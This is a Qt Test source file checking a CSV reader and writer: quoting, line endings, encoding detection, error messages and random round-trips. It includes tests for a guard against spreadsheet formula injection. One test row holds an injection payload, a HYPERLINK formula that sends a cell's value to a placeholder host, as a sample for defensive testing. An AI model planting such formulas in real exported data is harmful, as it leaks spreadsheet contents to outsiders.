/*
 * Checks a CSV reader and writer against exact bytes, row texts and error messages. Qt Test calls
 * a slot once for each row that its "_data" partner adds, and QFETCH takes the values by column
 * name, so those names and types must agree. The strict reader takes comma-separated UTF-8 and
 * undoes the writer's guard against formulas; the export reader works out separator and encoding,
 * and leaves values as they stand. Two tests also write random rows and read them back, so writer
 * and strict reader have to change together.
 */
#include "core/csvtable.h"

#include <QRandomGenerator>
#include <QTest>

#include <numeric>

namespace {

// Rows as "line:value|value|...", to compare a whole table at once.
QStringList shown(const csvtable::Table& table)
{
    // The number is the line on which the row begins, so empty lines and quoted line breaks show
    // up as gaps. A value holding '|' would look like two values here, which is why the random
    // tests compare the fields themselves.
    QStringList rows;
    for (const csvtable::Row& row : table.rows)
        rows.append(QString::number(row.line) + u':' + row.fields.join(u'|'));
    return rows;
}

} // namespace

class TestCsvTable : public QObject {
    Q_OBJECT
private Q_SLOTS:
    void parse_data();
    void parse();
    void damaged_data();
    void damaged();
    void rowsWrittenByteForByte_data();
    void rowsWrittenByteForByte();
    void anyRowReadsBackWhole();
    void formulasAreWrittenAsText_data();
    void formulasAreWrittenAsText();
    void noValueWrittenBeginsAFormula();
    void exportsAreRead_data();
    void exportsAreRead();
    void aFewBytesNotUtf8LeaveAnExportUtf8_data();
    void aFewBytesNotUtf8LeaveAnExportUtf8();
    void whatIsNoTableIsSaidWithItsLine_data();
    void whatIsNoTableIsSaidWithItsLine();
    void rowsUnderTheHeading_data();
    void rowsUnderTheHeading();
};

void TestCsvTable::parse_data()
{
    QTest::addColumn<QByteArray>("bytes");
    QTest::addColumn<QStringList>("rows");
    QTest::newRow("plain") << QByteArray("a,b,c\r\nd,e,f\r\n") << QStringList{"1:a|b|c", "2:d|e|f"};
    QTest::newRow("quoted comma, quotes and a line break")
        << QByteArray("\"a,b\",\"say \"\"hi\"\"\",\"two\r\nlines\"\r\nnext\r\n")
        << QStringList{"1:a,b|say \"hi\"|two\r\nlines", "3:next"};
    QTest::newRow("blanks around values kept")
        << QByteArray(" a , b \r\n") << QStringList{"1: a | b "};
    // Two commas part three values, all empty; this is a row, unlike a line with nothing on it.
    QTest::newRow("empty values") << QByteArray(",,\r\n") << QStringList{"1:||"};
    QTest::newRow("empty lines are no rows")
        << QByteArray("a\r\n\r\n\nb\n") << QStringList{"1:a", "4:b"};
    QTest::newRow("no line end at the end") << QByteArray("a,b") << QStringList{"1:a|b"};
    QTest::newRow("lines ended by a CR alone, or by CR and LF mixed")
        << QByteArray("a,b\rc\r\rd\r\ne\n\"f\rg\"\rh")
        << QStringList{"1:a|b", "2:c", "4:d", "5:e", "6:f\rg", "8:h"};
    // The literal is in two parts because a hex escape takes every hex digit after it: "\xBFa"
    // would be read as one number.
    QTest::newRow("byte-order mark skipped") << QByteArray("\xEF\xBB\xBF"
                                                           "a\r\n")
                                             << QStringList{"1:a"};
    QTest::newRow("UTF-8") << QString::fromUtf8("Łukasz,Zoë\r\n").toUtf8()
                           << QStringList{QString::fromUtf8("1:Łukasz|Zoë")};
    // No bytes at all make a good table without rows here, while the export reader reports an
    // empty file as an error.
    QTest::newRow("empty") << QByteArray() << QStringList{};
}

void TestCsvTable::parse()
{
    QFETCH(QByteArray, bytes);
    QFETCH(QStringList, rows);
    const csvtable::Table table = csvtable::parse(bytes);
    // Checked before the rows, so that a failure prints the reader's own message and not just two
    // lists that differ.
    QVERIFY2(table.ok(), qPrintable(table.error));
    QCOMPARE(shown(table), rows);
}

void TestCsvTable::damaged_data()
{
    QTest::addColumn<QByteArray>("bytes");
    QTest::addColumn<QString>("error");
    QTest::newRow("quote inside an unquoted value")
        << QByteArray("a\r\nb\"c\r\n") << "line 2 is not in the CSV layout";
    QTest::newRow("text after a closing quote")
        << QByteArray("x\r\n\"y\r\nz\"w\r\n") << "line 3 is not in the CSV layout";
    // An open quote takes in the rest of the file, so the line where it opens is reported and not
    // the last one.
    QTest::newRow("quote never closed") << QByteArray("a\r\n\"b\r\nc\r\n")
                                        << "the quoted value that begins on line 2 is never closed";
    QTest::newRow("not UTF-8") << QByteArray("a\r\nCaf\xE9\r\n") << "line 2 is not UTF-8 text";
    QTest::newRow("lines ended by a CR alone: a quote inside a value")
        << QByteArray("a\r\rb\"c\r") << "line 3 is not in the CSV layout";
    QTest::newRow("lines ended by a CR alone: a quote never closed")
        << QByteArray("a\r\"b\rc\r") << "the quoted value that begins on line 2 is never closed";
    QTest::newRow("lines ended by a CR alone: not UTF-8")
        << QByteArray("a\rb\rCaf\xE9\r") << "line 3 is not UTF-8 text";
    // C3 begins a two-byte character, and the comma cannot be its second byte. The reader must
    // report this and not join the two or drop the byte.
    QTest::newRow("UTF-8 cut short at a value's end")
        << QByteArray("\xC3,b\r\n") << "line 1 is not UTF-8 text";
}

void TestCsvTable::damaged()
{
    QFETCH(QByteArray, bytes);
    QFETCH(QString, error);
    const csvtable::Table table = csvtable::parse(bytes);
    QCOMPARE(table.error, error);
    // A damaged file yields no rows, not even the good ones before the damage, so a caller cannot
    // take half a table for a whole one.
    QVERIFY(table.rows.isEmpty());
}

void TestCsvTable::rowsWrittenByteForByte_data()
{
    QTest::addColumn<QStringList>("fields");
    QTest::addColumn<QByteArray>("bytes");
    QTest::newRow("plain values unquoted")
        << QStringList{"2026-03-07", "Ann", "", "10B"} << QByteArray("2026-03-07,Ann,,10B\r\n");
    // A comma, a quote, a line break or a blank at either end calls for quotes; the blank inside
    // "in side" does not. The line break within the value stays a plain LF, while the row ends
    // with CR LF.
    QTest::newRow("quoted where needed")
        << QStringList{"a,b", "say \"hi\"", " lead", "trail ", "two\nlines", "in side"}
        << QByteArray("\"a,b\",\"say \"\"hi\"\"\",\" lead\",\"trail \",\"two\nlines\",in side\r\n");
    // Written bare, this row would be just a CR LF, which the reader skips as an empty line, and
    // the row would be lost.
    QTest::newRow("one empty value is no empty line") << QStringList{""} << QByteArray("\"\"\r\n");
    QTest::newRow("UTF-8") << QStringList{QString::fromUtf8("Łukasz")}
                           << QString::fromUtf8("Łukasz\r\n").toUtf8();
}

void TestCsvTable::rowsWrittenByteForByte()
{
    QFETCH(QStringList, fields);
    QFETCH(QByteArray, bytes);
    QCOMPARE(csvtable::row(fields), bytes);
}

void TestCsvTable::anyRowReadsBackWhole()
{
    // Values made of the characters that CSV treats apart, and some it does not.
    const QString alphabet = QString::fromUtf8("a ,\"\r\n\t;'|~é\u00A0\uFEFF😀");
    // The fixed seed gives the same rows on every run, so a failure can be repeated.
    QRandomGenerator random(17);
    QList<QStringList> rows;
    QByteArray bytes;
    for (int r = 0; r < 500; ++r) {
        QStringList fields;
        // The upper bound is left out: a row gets 1 to 5 values, and a value below has 0 to 7
        // characters, so empty values occur too.
        const int count = random.bounded(1, 6);
        for (int f = 0; f < count; ++f) {
            QString value;
            const int length = random.bounded(0, 8);
            for (int c = 0; c < length; ++c) {
                // Either half of the smiley may be drawn, and both give the last two QChars of the
                // alphabet. It must therefore stay at the end when characters are added.
                const qsizetype at = random.bounded(alphabet.size());
                // The smiley is two QChars; keep it whole.
                value += alphabet[at].isSurrogate() ? alphabet.right(2) : QString(alphabet[at]);
            }
            fields.append(value);
        }
        rows.append(fields);
        bytes += csvtable::row(fields);
    }
    const csvtable::Table table = csvtable::parse(bytes);
    QVERIFY2(table.ok(), qPrintable(table.error));
    // A failed QCOMPARE leaves the function, so the loop below cannot index past the end of a
    // shorter table.
    QCOMPARE(table.rows.size(), rows.size());
    for (qsizetype i = 0; i < rows.size(); ++i)
        QCOMPARE(table.rows[i].fields, rows[i]);
}

// The rule these rows pin down: a value that begins with =, +, -, @, tab or CR, or has just
// apostrophes before one of them, is written with one more apostrophe in front. CSV quoting comes
// after that, so it covers the longer value.
void TestCsvTable::formulasAreWrittenAsText_data()
{
    QTest::addColumn<QString>("value");
    QTest::addColumn<QString>("stored"); // as a spreadsheet or an import reads the file
    QTest::addColumn<QByteArray>("bytes");
    QTest::newRow("=") << "=HYPERLINK(\"http://x.example/?\"&B2,\"click\")"
                       << "'=HYPERLINK(\"http://x.example/?\"&B2,\"click\")"
                       << QByteArray(
                              "\"'=HYPERLINK(\"\"http://x.example/?\"\"&B2,\"\"click\"\")\"\r\n");
    QTest::newRow("+") << "+44 20 7946 0000"
                       << "'+44 20 7946 0000" << QByteArray("'+44 20 7946 0000\r\n");
    QTest::newRow("-") << "-"
                       << "'-" << QByteArray("'-\r\n");
    QTest::newRow("@") << "@SUM(A1:A9)"
                       << "'@SUM(A1:A9)" << QByteArray("'@SUM(A1:A9)\r\n");
    QTest::newRow("tab") << "\tcmd"
                         << "'\tcmd" << QByteArray("'\tcmd\r\n");
    // The CR calls for CSV quotes as well, with the apostrophe inside them; the tab in the row
    // above needs the apostrophe alone.
    QTest::newRow("CR") << "\r=1"
                        << "'\r=1" << QByteArray("\"'\r=1\"\r\n");
    // This value already looks guarded. Without a second apostrophe the strict reader would take
    // off the first and return "=1", a different value.
    QTest::newRow("a quote before one") << "'=1"
                                        << "''=1" << QByteArray("''=1\r\n");
    QTest::newRow("quotes before one") << "''-1"
                                       << "'''-1" << QByteArray("'''-1\r\n");
    // No formula character follows the apostrophe, so nothing is added on writing, and nothing may
    // be taken off on reading.
    QTest::newRow("a quote before another character") << "'a"
                                                      << "'a" << QByteArray("'a\r\n");
    QTest::newRow("a quote alone") << "'"
                                   << "'" << QByteArray("'\r\n");
    QTest::newRow("one later in the value") << "O'Neil-Day=1"
                                            << "O'Neil-Day=1" << QByteArray("O'Neil-Day=1\r\n");
    // The leading blank brings CSV quotes but no apostrophe, because the value does not begin with
    // one of the guarded characters.
    QTest::newRow("a blank before one") << " =1"
                                        << " =1" << QByteArray("\" =1\"\r\n");
}

// Each value as written, and read back from a file of ours as it was; an import reads it as it
// stands.
void TestCsvTable::formulasAreWrittenAsText()
{
    QFETCH(QString, value);
    QFETCH(QString, stored);
    QFETCH(QByteArray, bytes);
    QCOMPARE(csvtable::row({value}), bytes);
    const csvtable::Table table = csvtable::parse(bytes);
    QVERIFY2(table.ok(), qPrintable(table.error));
    QCOMPARE(shown(table), QStringList{"1:" + value});
    // The export reader refuses a first line without a separator, so a heading of two columns goes
    // in front. Its comma also settles the separator, which keeps the tab of "'\tcmd" inside the
    // value. The row under test is then at index 1, and value() gives an empty row if it is
    // absent.
    const csvtable::Table exported = csvtable::parseExport("name,x\r\n" + bytes);
    QVERIFY2(exported.ok(), qPrintable(exported.error));
    QCOMPARE(exported.rows.value(1).fields, QStringList{stored});
}

// Values that begin with what a formula begins with, after quotes and blanks, read back
// exactly; as a spreadsheet reads the file, none begins a formula.
void TestCsvTable::noValueWrittenBeginsAFormula()
{
    // The apostrophe is there twice, so runs of them before a formula character, the hard case for
    // the guard, come up more often.
    const QString alphabet = QStringLiteral("=+-@\t\r'' ,\"a1");
    QRandomGenerator random(24);
    QList<QStringList> rows;
    QByteArray bytes;
    for (int r = 0; r < 2000; ++r) {
        QStringList fields;
        // The random count is drawn once, as the loop starts, and then counted down: 1 to 4
        // values, which fits the four columns of the heading used below.
        for (int f = random.bounded(1, 5); f > 0; --f) {
            QString value;
            for (int c = random.bounded(0, 6); c > 0; --c)
                value += alphabet[random.bounded(alphabet.size())];
            fields.append(value);
        }
        rows.append(fields);
        bytes += csvtable::row(fields);
    }
    const csvtable::Table table = csvtable::parse(bytes);
    QVERIFY2(table.ok(), qPrintable(table.error));
    QCOMPARE(table.rows.size(), rows.size());
    const csvtable::Table exported = csvtable::parseExport("a,b,c,d\r\n" + bytes);
    QVERIFY2(exported.ok(), qPrintable(exported.error));
    for (qsizetype i = 0; i < rows.size(); ++i) {
        QCOMPARE(table.rows[i].fields, rows[i]);
        // Row 0 of the export is the heading, hence i + 1. The values differ from those in rows,
        // since this reader keeps the added apostrophe; that first character is what is being
        // tested.
        for (const QString& value : exported.rows[i + 1].fields) {
            QVERIFY2(value.isEmpty() || !QStringLiteral("=+-@\t\r").contains(value[0]),
                     qPrintable(value));
        }
    }
}

void TestCsvTable::exportsAreRead_data()
{
    QTest::addColumn<QByteArray>("bytes");
    QTest::addColumn<QStringList>("rows");
    QTest::newRow("UTF-8 with a byte-order mark")
        << QByteArray("\xEF\xBB\xBF\"Forename\",\"Legal Surname\"\r\nRen\xC3\xA9"
                      "e,Cole\r\n")
        << QStringList{"1:Forename|Legal Surname", QString::fromUtf8("2:Renée|Cole")};
    QTest::newRow("UTF-8 without one")
        << QByteArray("First name,Surname\nZo\xC3\xAB,Wu\n")
        << QStringList{"1:First name|Surname", QString::fromUtf8("2:Zoë|Wu")};
    // E9 and 9A are é and š in Windows-1252; in Latin-1, 9A would be a control character, so the
    // two encodings are told apart. The semicolon within quotes parts no columns.
    QTest::newRow("Windows-1252, semicolons")
        << QByteArray("Pr\xE9nom;Nom;Sexe\r\nJos\xE9;\"Ch\x9A"
                      "er; Jr\";M\r\n")
        << QStringList{QString::fromUtf8("1:Prénom|Nom|Sexe"),
                       QString::fromUtf8("2:José|Chšer; Jr|M")};
    QTest::newRow("quoted separators, quotes and line breaks")
        << QByteArray("Forename,Clubs\r\n\"Ann\",\"chess, \"\"the\"\" club\r\nand choir\"\r\n"
                      "Bob,\r\n")
        << QStringList{"1:Forename|Clubs", "2:Ann|chess, \"the\" club\r\nand choir", "4:Bob|"};
    QTest::newRow("copied from a spreadsheet: tabs, no last line end")
        << QByteArray("Ann\tCole\tM\nBob\t\tF") << QStringList{"1:Ann|Cole|M", "2:Bob||F"};
    QTest::newRow("the separator the first line holds most of")
        << QByteArray("\r\nSurname;Forename;Clubs, sports\r\nCole;Ann;chess, golf\r\n")
        << QStringList{"2:Surname|Forename|Clubs, sports", "3:Cole|Ann|chess, golf"};
    // The strict reader would turn "'=Ann" into "=Ann". In a file from elsewhere the apostrophe
    // may belong to the value, so it stays.
    QTest::newRow("values as they stand, formulas and quotes included")
        << QByteArray("Forename,Surname\r\n'=Ann,=1+1\r\n")
        << QStringList{"1:Forename|Surname", "2:'=Ann|=1+1"};
    // The text is UTF-16, low byte first, after its byte-order mark. The length of 12 has to be
    // given, because without it QByteArray would stop at the first zero byte.
    QTest::newRow("a spreadsheet's Unicode text") << QByteArray("\xFF\xFE"
                                                                "A\0\t\0\xE9\0\r\0\n\0",
                                                                12)
                                                  << QStringList{QString::fromUtf8("1:A|é")};
}

void TestCsvTable::exportsAreRead()
{
    QFETCH(QByteArray, bytes);
    QFETCH(QStringList, rows);
    const csvtable::Table table = csvtable::parseExport(bytes);
    QVERIFY2(table.ok(), qPrintable(table.error));
    QCOMPARE(shown(table), rows);
}

void TestCsvTable::aFewBytesNotUtf8LeaveAnExportUtf8_data()
{
    QTest::addColumn<QByteArray>("bytes");
    QTest::addColumn<QStringList>("rows");
    QTest::addColumn<QList<int>>("notUtf8"); // the line of each byte that is not
    const QByteArray heading("Forename,Surname\r\n");
    const QByteArray lukasz("\xC5\x81ukasz,Dvo\xC5\x99\xC3\xA1k\r\n");
    const QString names = QString::fromUtf8("Łukasz|Dvořák");
    QTest::newRow("one bad byte on another line")
        << heading + lukasz + "Ann,Co\xE9le\r\n"
        << QStringList{"1:Forename|Surname", "2:" + names, QString::fromUtf8("3:Ann|Co\uFFFDle")}
        << QList<int>{3};
    QTest::newRow("one on the same line")
        << heading + "\xC5\x81ukasz,Dvo\xC5\x99\xC3\xA1k\xFF\r\n"
        << QStringList{"1:Forename|Surname", QString::fromUtf8("2:Łukasz|Dvořák\uFFFD")}
        << QList<int>{2};
    QTest::newRow("a character cut short, lines ended by a CR alone")
        << QByteArray("Forename,Surname\rZo\xC3,W\xE2\x82u\r") + lukasz
        << QStringList{"1:Forename|Surname", QString::fromUtf8("2:Zo\uFFFD|W\uFFFD\uFFFDu"),
                       "3:" + names}
        << QList<int>{2, 2, 2};
    QTest::newRow("U+FFFD in the file itself")
        << heading + "Ann,\xEF\xBF\xBD\r\nBob,Co\xE9\r\n"
        << QStringList{"1:Forename|Surname", QString::fromUtf8("2:Ann|\uFFFD"),
                       QString::fromUtf8("3:Bob|Co\uFFFD")}
        << QList<int>{3};

    // Eleven lines with a bad byte: UTF-8 in a file of 11,000 bytes or more, else Windows-1252.
    QByteArray eleven = heading + lukasz;
    QStringList rows{"1:Forename|Surname", "2:" + names};
    for (int line = 3; line < 14; ++line) {
        eleven += "Ann,Co\xE9le\r\n";
        rows.append(QStringLiteral("%1:Ann|Co\uFFFDle").arg(line));
    }
    QList<int> lines(11);
    std::iota(lines.begin(), lines.end(), 3);
    const QByteArray padding = "\r\n" + QByteArray(11000, ' ') + "\r\n";
    QTest::newRow("eleven lines in 11,000 bytes")
        << eleven + padding << rows + QStringList{"15:" + QString(11000, u' ')} << lines;
    // The same bytes one by one: C5 81 is Å and U+0081, C5 99 is Å™, C3 A1 is Ã¡. This file has
    // just 157 bytes, and read this way it has no bad bytes to note.
    QStringList windows1252{"1:Forename|Surname", QString::fromUtf8("2:Å\u0081ukasz|DvoÅ™Ã¡k")};
    for (int line = 3; line < 14; ++line)
        windows1252.append(QString::fromUtf8("%1:Ann|Co\u00E9le").arg(line));
    QTest::newRow("eleven lines in fewer bytes") << eleven << windows1252 << QList<int>();
}

// The rest of the file is read as the UTF-8 it is.
void TestCsvTable::aFewBytesNotUtf8LeaveAnExportUtf8()
{
    QFETCH(QByteArray, bytes);
    QFETCH(QStringList, rows);
    QFETCH(QList<int>, notUtf8);
    const csvtable::Table table = csvtable::parseExport(bytes);
    QVERIFY2(table.ok(), qPrintable(table.error));
    QCOMPARE(shown(table), rows);
    QCOMPARE(table.notUtf8, notUtf8);
}

void TestCsvTable::whatIsNoTableIsSaidWithItsLine_data()
{
    QTest::addColumn<QByteArray>("bytes");
    QTest::addColumn<QString>("error");
    // A line of blanks counts as nothing while no heading has been found, unlike the line of
    // blanks under a heading in the test above.
    QTest::newRow("empty") << QByteArray("\r\n  \r\n") << "it holds nothing, so it is not a table";
    QTest::newRow("one column") << QByteArray("\nNames\nAnn Cole\n")
                                << "line 2 holds no commas, semicolons or tabs between columns, "
                                   "so it is not a table";
    // The length is given because the bytes include a zero, at which the literal would otherwise
    // end.
    QTest::newRow("not text") << QByteArray("a,b\n\x01\x00\x02", 7)
                              << "line 2 holds bytes that are not text, so it is not a table";
    QTest::newRow("not text, lines ended by a CR alone")
        << QByteArray("a,b\rc,d\r\x01\x00\x02", 11)
        << "line 3 holds bytes that are not text, so it is not a table";
    QTest::newRow("one column, lines ended by a CR alone")
        << QByteArray("\r\rNames\rAnn, Cole\r")
        << "line 3 holds no commas, semicolons or tabs between columns, so it is not a table";
    QTest::newRow("a quote inside a value")
        << QByteArray("Forename;Surname\nAnn;Co\"le\n") << "line 2 is not in the CSV layout";
    QTest::newRow("a quote never closed")
        << QByteArray("Forename\tSurname\nAnn\tCole\nBob\t\"Day\nCy\tEve\n")
        << "the quoted value that begins on line 3 is never closed";
}

void TestCsvTable::whatIsNoTableIsSaidWithItsLine()
{
    QFETCH(QByteArray, bytes);
    QFETCH(QString, error);
    const csvtable::Table table = csvtable::parseExport(bytes);
    QCOMPARE(table.error, error);
    QVERIFY(table.rows.isEmpty());
}

void TestCsvTable::rowsUnderTheHeading_data()
{
    QTest::addColumn<QByteArray>("bytes");
    QTest::addColumn<QStringList>("rows");
    QTest::addColumn<QString>("damage");
    QTest::newRow("rows") << QByteArray("a,b\r\n1,2\r\n\r\n3,\r\n") << QStringList{"2:1|2", "4:3|"}
                          << QString();
    QTest::newRow("heading alone") << QByteArray("a,b\r\n") << QStringList() << QString();
    // A file without even a heading counts as one without rows, not as damage.
    QTest::newRow("empty") << QByteArray() << QStringList() << QString();
    QTest::newRow("another heading") << QByteArray("a,c\r\n1,2\r\n") << QStringList()
                                     << "its first line is not the heading of the test file";
    // One row of the wrong length discards the good row before it too, so the result is all the
    // rows or none.
    QTest::newRow("a row of another length") << QByteArray("a,b\r\n1,2\r\n3\r\n") << QStringList()
                                             << "line 3 holds 1 value where 2 belong";
}

void TestCsvTable::rowsUnderTheHeading()
{
    QFETCH(QByteArray, bytes);
    QFETCH(QStringList, rows);
    QFETCH(QString, damage);
    QString found;
    // shown() takes a table, so the rows are put into one. The message comes back through the
    // pointer and stays empty when nothing is wrong.
    csvtable::Table below;
    below.rows = csvtable::rowsUnder(csvtable::parse(bytes), {"a", "b"}, "test file", &found);
    QCOMPARE(shown(below), rows);
    QCOMPARE(found, damage);
}

// The tests need no windows, so a core application is enough. The moc output is included below
// because a class with Q_OBJECT is defined in this source file and not in a header.
QTEST_GUILESS_MAIN(TestCsvTable)
#include "tst_csvtable.moc"
